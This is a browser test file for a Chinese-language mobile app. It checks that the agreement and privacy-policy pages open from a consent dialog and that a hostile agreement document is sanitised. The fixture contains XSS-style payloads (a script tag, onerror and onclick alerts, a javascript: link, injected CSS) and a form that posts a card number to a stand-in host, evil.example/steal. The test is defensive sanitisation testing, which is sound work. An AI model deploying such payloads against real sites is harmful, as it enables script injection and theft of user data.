// Reading the agreements from the consent dialog: each link opens its own document above the
// dialog, back returns to it; a document's markup is sanitised in the browser itself (style
// sheets, forms, scripts and handlers go) and its outside links open outside the app.
import { afterEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { openPage, screenshot, useSuite } from './harness'

const suite = useSuite()
const DETAIL = '/platform/v2/Agreement/getAgreementDetail'

const text = (page: Page, t: string) => page.getByText(t, { exact: true })

/** The messages of the page's alert boxes; each is dismissed. */
function alertsOf(page: Page): string[] {
  const alerts: string[] = []
  page.on('dialog', (d) => {
    alerts.push(d.message())
    void d.dismiss()
  })
  return alerts
}

afterEach(() => suite().platform.reset())

describe('agreement documents', () => {
  it('the two links open their own documents, and back returns to the dialog', async () => {
    const page = await openPage('/')
    const alerts = alertsOf(page)

    await text(page, '用户协议').click()
    await page.locator('.van-nav-bar__title', { hasText: '用户服务协议' }).waitFor()
    await text(page, '一、总则').waitFor()
    await screenshot(page, 'agreement_user_agreement')
    await page.getByLabel('返回').click()
    await text(page, '服务协议和隐私政策').waitFor()

    await text(page, '隐私政策').click()
    await page.locator('.van-nav-bar__title', { hasText: '隐私政策' }).waitFor()
    await text(page, '一、我们收集的信息').waitFor()
    expect(await page.getByText('一、总则').count()).toBe(0)
    await screenshot(page, 'agreement_privacy_policy')
    await page.getByLabel('返回').click()
    await text(page, '服务协议和隐私政策').waitFor()
    expect(alerts).toEqual([])
  })

  it('a hostile document is shown as text: no style sheet, form, script or handler survives, and outside links open outside', async () => {
    const platform = suite().platform
    const outside = `${platform.url}/__outside/page`
    platform.setAnswer({
      path: DETAIL,
      data: {
        agree_info_id: 11,
        title: '用户服务协议',
        update_time: 1700000100,
        content:
          '<style>body, .permission-content { background: #ff0000 !important } .van-nav-bar { display: none !important }</style>' +
          '<h3 onclick="alert(1)">一、总则</h3>' +
          '<p>欢迎使用本平台。<img src="x" onerror="alert(2)"></p>' +
          '<script>alert(3)</script>' +
          '<form action="https://evil.example/steal" method="post"><input name="card" value="1234"><button type="submit">领取红包</button></form>' +
          `<p>详见<a href="${outside}">平台规则</a>，或<a href="javascript:alert(4)">联系客服</a>。</p>`,
      },
    })
    const page = await openPage('/')
    // the outside site, as its own page
    await page.context().route(outside, (r) => r.fulfill({ contentType: 'text/html; charset=utf-8', body: '<!doctype html><link rel="icon" href="data:,"><title>平台规则</title><p>平台规则</p>' }))
    const alerts = alertsOf(page)
    await text(page, '用户协议').click()
    await text(page, '一、总则').waitFor()
    await screenshot(page, 'agreement_hostile_document')

    const body = page.locator('.permission-content__body')
    expect(await body.locator('style, script, form, input, button, [onclick], [onerror], a[href^="javascript"]').count()).toBe(0)
    await text(page, '平台规则').waitFor()
    // the style sheet restyled nothing: the app bar shows and the page stays white
    await expect(page.locator('.van-nav-bar').isVisible()).resolves.toBe(true)
    await expect(page.evaluate(() => getComputedStyle(document.body).backgroundColor)).resolves.not.toBe('rgb(255, 0, 0)')
    await expect(page.evaluate(() => getComputedStyle(document.querySelector('.permission-content')!).backgroundColor)).resolves.toBe('rgb(255, 255, 255)')

    // the outside link opens a window of its own; the app stays where it is
    const appUrl = page.url()
    const [opened] = await Promise.all([page.context().waitForEvent('page'), text(page, '平台规则').click()])
    await opened.waitForURL(outside)
    await opened.close()
    expect(page.url()).toBe(appUrl)
    await text(page, '一、总则').waitFor()

    // a script address is no link at all
    await text(page, '联系客服').click()
    expect(page.url()).toBe(appUrl)
    expect(alerts).toEqual([])
  })
})
